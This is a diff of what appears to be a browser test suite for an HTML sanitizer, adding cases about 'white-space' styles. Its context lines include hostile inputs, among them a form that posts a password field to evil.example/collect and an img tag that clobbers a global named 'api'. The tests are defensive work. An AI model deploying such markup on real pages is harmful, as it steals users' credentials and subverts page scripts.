@@ -48,6 +48,8 @@ describe('service markup in the browser', () => {
     ['a form', '<form action="https://evil.example/collect" method="post"><input type="password" name="mem_password"><button type="submit">确定</button></form>', '确定'],
     ['a global named by id and name', '<img id="api" name="api" src="https://zerelin.example/a.png" alt="">', '<img src="https://zerelin.example/a.png" alt="">'],
     ['centred, underlined text', '<p style="text-align: center; text-decoration: underline; font-style: italic">字</p>', '<p style="text-align: center; text-decoration: underline; font-style: italic">字</p>'],
+    ['a date kept on one line', '<span style="white-space: nowrap">2025-03-01</span>', '<span style="white-space: nowrap">2025-03-01</span>'],
+    ['white-space that would keep preformatted layout', '<span style="white-space: pre">字</span>', '<span>字</span>'],
   ])('keeps the page its own against %s', async (_name, markup, clean) => {
     expect((await rendered(markup)).clean).toBe(clean);
   });
